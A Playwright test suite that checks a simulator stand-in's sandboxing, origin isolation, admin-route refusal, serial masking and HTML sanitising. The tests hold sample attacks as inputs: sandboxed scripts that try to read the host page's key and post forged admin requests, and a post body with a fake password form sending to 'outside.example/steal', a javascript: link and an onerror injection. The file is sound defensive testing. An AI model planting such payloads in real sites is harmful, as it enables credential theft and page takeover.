import { describe, expect, it } from 'vitest';
import type { Frame } from 'playwright-core';
import type { Commerce } from '../../server/commerce';
import type { CommunityData } from '../../server/routes/community_data';
import { useSimSuite, type Sim } from '../support/shell_sim';
import { pressPanelButton } from '../support/panel_keys';

/** What the stand-in holds against a page or client that is not the simulator's host. */
describe('the stand-in against the pages it serves', () => {
  const suite = useSimSuite();

  /** The launch page's frame, where the app's own code runs with the runtime. */
  async function appFrame(sim: Sim): Promise<Frame> {
    // Filled in by the poll below, which keeps the frame it found for use after the wait.
    let frame: Frame | undefined;
    await expect.poll(() => (frame = sim.page.frames().find((f) => f.url() === `${suite.standIn.url}app/index.html`)) !== undefined, { timeout: 15000 }).toBe(true);
    // The frame can exist before the app's script has put the runtime in place, and callers use
    // the runtime at once.
    await frame!.waitForFunction(() => '__runtime' in window);
    return frame!;
  }

  it('a server page in a window reads neither the host page nor its key, and no control route answers it; the host’s panel still switches faults', async () => {
    const sim = await suite.open();
    await sim.firstStart();
    const shop = suite.standIn.state.stores.get('commerce') as Commerce;
    const trade = shop.openTrade('u1', 'order', ['o1'], 100, '10');
    const app = await appFrame(sim);
    await app.evaluate((url) => {
      (window as unknown as { __runtime: import('../../src/platform').Runtime }).__runtime.windows.open({ id: 'guards-page', url });
    }, `${suite.standIn.url}auth/register?serial=guards`);
    let server: Frame | undefined;
    await expect.poll(() => (server = sim.page.frames().find((f) => f.url().endsWith('/auth/register?serial=guards'))) !== undefined, { timeout: 10000 }).toBe(true);
    await server!.waitForLoadState();

    const tried = await server!.evaluate(async (tradeNo) => {
      const read = (address: string) => fetch(address).then((r) => r.text(), () => 'blocked');
      const host = await read('/sim/');
      let parentKey: string;
      try {
        parentKey = window.parent.document.querySelector('meta[name="stand-in-control-key"]')?.getAttribute('content') ?? '';
      } catch {
        parentKey = 'blocked';
      }
      // Sent without reading the answer, as a page can.
      await fetch(`/__admin/providerPaid?tradeNo=${tradeNo}`, { method: 'POST', mode: 'no-cors' }).catch(() => undefined);
      await fetch('/__admin/fault?kind=http500', { method: 'POST', mode: 'no-cors' }).catch(() => undefined);
      return { origin: self.origin, host, parentKey, own: document.querySelector('meta[name="stand-in-control-key"]') !== null };
    }, trade.tradeNo);
    expect(tried).toEqual({ origin: 'null', host: 'blocked', parentKey: 'blocked', own: false });
    expect(trade.status).toBe('open');
    expect(suite.standIn.state.faults.size).toBe(0);

    await sim.page.locator('#panel-fault-route').fill('api/mobile/v1/club/queryClubs');
    await sim.page.locator('#panel-fault-kind').selectOption('http500');
    await pressPanelButton(sim.page, '#panel-fault-on');
    await expect.poll(() => suite.standIn.state.faults.get('api/mobile/v1/club/queryClubs')).toBe('http500');
  });

  it('a window’s frame sandboxes a page of this origin that brings no sandbox of its own: no host, no top navigation', async () => {
    const sim = await suite.open();
    await sim.firstStart();
    // Served as another server on this origin might serve it, without the stand-in's header.
    const probe = `${suite.standIn.url}probe/bare.html`;
    await sim.page.route(probe, (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>probe</title><p>probe</p>' }));
    const app = await appFrame(sim);
    await app.evaluate((url) => {
      (window as unknown as { __runtime: import('../../src/platform').Runtime }).__runtime.windows.open({ id: 'guards-bare', url });
    }, probe);
    let frame: Frame | undefined;
    await expect.poll(() => (frame = sim.page.frames().find((f) => f.url() === probe)) !== undefined, { timeout: 10000 }).toBe(true);
    await frame!.waitForLoadState();
    const tried = await frame!.evaluate((hostUrl) => {
      let host: string;
      try {
        host = window.parent.document.title;
      } catch {
        host = 'blocked';
      }
      let top: string;
      try {
        window.top!.location.href = `${hostUrl}#left-by-a-page`;
        top = 'navigated';
      } catch {
        top = 'blocked';
      }
      return { origin: self.origin, host, top };
    }, sim.page.url());
    expect(tried).toEqual({ origin: 'null', host: 'blocked', top: 'blocked' });
    expect(sim.page.url()).not.toContain('left-by-a-page');
  });

  it('a stand-in page opened on its own in a tab runs sandboxed: it reads neither the host page nor its key', async () => {
    const page = await suite.browser.newPage();
    try {
      await page.goto(`${suite.standIn.url}files/site/index.html`);
      const tried = await page.evaluate(async () => {
        const host = await fetch('/sim/').then((r) => r.text(), () => 'blocked');
        let stored: string;
        try {
          stored = String(localStorage.length);
        } catch {
          stored = 'blocked';
        }
        return { origin: self.origin, host, stored };
      });
      expect(tried).toEqual({ origin: 'null', host: 'blocked', stored: 'blocked' });
    } finally {
      await page.close();
    }
  });

  it('the API refuses a sandboxed frame of another site, and answers the stand-in’s own templates', async () => {
    // The browser lets pages reach this machine, as one the user allowed would: what is tried is the stand-in's own refusal.
    const context = await suite.browser.newContext({ permissions: ['local-network-access'] });
    const page = await context.newPage();
    try {
      // Another origin on this machine: the same server under its address rather than its name.
      const foreign = suite.standIn.url.replace('//localhost:', '//127.0.0.1:');
      expect(foreign).not.toBe(suite.standIn.url);
      const call = `fetch(${JSON.stringify(`${suite.standIn.url}api/mobile/v1/device/register`)}, { method: 'POST', body: new URLSearchParams({ name: 'framed-by-another-site', serial: 'x', version: '1' }) })
        .then((r) => r.text(), () => 'blocked').then((t) => parent.postMessage(t, '*'))`;
      await page.route(`${foreign}outside.html`, (route) =>
        route.fulfill({
          contentType: 'text/html',
          body: `<script>addEventListener('message', (e) => { window.answer = String(e.data); });</script>
<iframe sandbox="allow-scripts" srcdoc="${`<script>${call}</script>`.replace(/"/g, '&quot;')}"></iframe>`,
        }),
      );
      await page.goto(`${foreign}outside.html`);
      await expect.poll(() => page.evaluate(() => (window as { answer?: string }).answer), { timeout: 10000 }).toBe('blocked');
      expect(JSON.stringify(suite.standIn.state.log)).not.toContain('framed-by-another-site');

      // The list template, sandboxed on its own, still reads its module's contents with the phone's serial.
      const serial = suite.standIn.state.auth.registerDevice('m', 'guards', '1').serial;
      await page.goto(`${suite.standIn.url}api/mobile/v1/module/toContentListView?moduleId=m11&communityId=c1&serial=${serial}`);
      await expect.poll(() => page.locator('#contents .row').count(), { timeout: 10000 }).toBeGreaterThan(0);
      expect(await page.evaluate(() => self.origin)).toBe('null');
    } finally {
      await context.close();
    }
  });

  it('the panel’s request list masks the device serial', async () => {
    const sim = await suite.open();
    await sim.firstStart();
    const serial = (await sim.store()).$device_id ?? '';
    expect(serial).toMatch(/^S/);
    await pressPanelButton(sim.page, '#panel-requests-view > summary');
    const list = sim.page.locator('#panel-requests');
    await expect.poll(() => list.textContent(), { timeout: 10000 }).toContain('device/register');
    expect(await list.textContent()).toContain('***');
    expect(await list.textContent()).not.toContain(serial);
  });

  it('a post’s page draws no style, form or input of the post, and asks the outside host for nothing', async () => {
    const data = suite.standIn.state.stores.get('community-data') as CommunityData;
    const hostile = `<p id="kept">山顶见</p><style>@import url(http://outside.example/a.css); body{background:url(http://outside.example/b.png)}</style>
<div style="position:fixed;inset:0;background:url(http://outside.example/c.png)">遮罩</div>
<form action="http://outside.example/steal"><input type="password" name="p"><button>登录</button></form>
<a href="javascript:alert(1)">链接</a><img src="http://outside.example/d.png" onerror="window.__pwned=1">`;
    data.contents.push({ ...data.contents.find((c) => c.category === 'blog')!, id: 'o-hostile', body: hostile });
    const page = await suite.browser.newPage();
    try {
      const outside: string[] = [];
      await page.route('http://outside.example/**', (route) => {
        outside.push(route.request().url());
        return route.fulfill({ status: 404, body: '' });
      });
      await page.goto(`${suite.standIn.url}api/mobile/v1/content/toContentView?objectId=o-hostile`);
      const body = page.locator('#content-body');
      await expect.poll(() => body.locator('#kept, p').first().textContent()).toBe('山顶见');
      expect(await body.evaluate((el) => el.querySelectorAll('style, form, input, button, [style], [onerror], [href]').length)).toBe(0);
      expect(await body.evaluate((el) => el.querySelector('img')?.getAttribute('src'))).toBe('http://outside.example/d.png');
      await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(() => resolve(undefined))));
      // The picture is a picture of the web, as the feed shows one; nothing else reaches out.
      expect(outside).toEqual(['http://outside.example/d.png']);
      expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
    } finally {
      await page.close();
    }
  });
});
